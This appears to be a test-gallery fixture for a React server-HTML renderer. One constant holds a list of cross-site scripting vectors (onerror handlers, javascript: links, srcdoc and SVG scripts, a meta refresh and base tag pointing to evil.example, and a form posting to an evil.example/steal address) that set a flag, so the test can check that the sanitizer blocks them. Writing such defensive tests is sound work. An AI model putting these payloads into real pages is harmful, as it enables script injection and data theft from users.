/*
 * Renders two fixed HTML strings through HtmlComponentParser in one scene, found by the test ids
 * "hostile" and "marked". The scripts and script addresses in the first string set `__pwned` on
 * the window or its top window, so one variable tells whether something ran. Only the second
 * string is drawn with the participant filling on. GalleryEvent draws neither before its opening
 * step has resolved.
 */
import { HtmlComponentParser } from '../html/html-component-parser';
import { GalleryEvent } from './gallery-event';

/** Server HTML as editors and attackers write it: every marker, placeholders, and what must never run. */
const HOSTILE_HTML = [
  '<iframe srcdoc="<script>top.__pwned=1</script>" title="srcdoc"></iframe>',
  '<img src="x" onerror="window.__pwned=1" alt="onerror">',
  '<a href="javascript:window.__pwned=1" id="js-link">javascript link</a>',
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<object data="data:text/html,<script>top.__pwned=1</script>"></object>',
  '<form action="https://evil.example/steal"><button>send</button></form>',
  '<svg><script>window.__pwned=1</script></svg>',
].join('');

/**
 * `&lt;b&gt;` is character data, so it parses to the visible text "<b>" and not to an element.
 * `{{pa_firstname}}` needs both `useParticipantParse` and participant data; otherwise it stays as
 * written.
 */
const MARKED_HTML = `
<h2>Welcome, {{pa_firstname}}</h2>
<p>&lt;b&gt;Bold by the editor&lt;/b&gt; and <**First name (F1)**></p>
<p><a href="https://example.com/" target="_BLANK">Programme (new window)</a></p>
<p><a class="kivora2app-OpenWindow" href="https://example.com/venue"><span class="kivora2app-Icon" data-id="open_in_new"></span>Venue in the in-app browser</a></p>
<p><a class="kivora2app-OpenWindow" href="javascript:window.__pwned=1">A refused address</a></p>
<div class="kivora2app-Paper p-3 my-2">A paper with <span class="kivora2app-Icon" data-id="star"></span></div>
<div class="kivora2app-Accordion">
  <div class="kivora2app-AccordionSummary">Opening hours</div>
  <div class="kivora2app-AccordionDetails"><div class="kivora2app-Container">Nine to five</div></div>
</div>
<div class="kivora2app-Unknown plain">An unknown marker</div>
<span class="kivora2app-Gmaps" value="Alexanderplatz 1, Berlin & more"></span>
`;

/** Scenes of the server-HTML renderer. */
export default {
  'server-html': () => (
    <GalleryEvent>
      <div className="p-3">
        <HtmlComponentParser data-testid="hostile" html={HOSTILE_HTML} />
        <HtmlComponentParser data-testid="marked" html={MARKED_HTML} useParticipantParse htmlFor="name-field" />
      </div>
    </GalleryEvent>
  ),
};
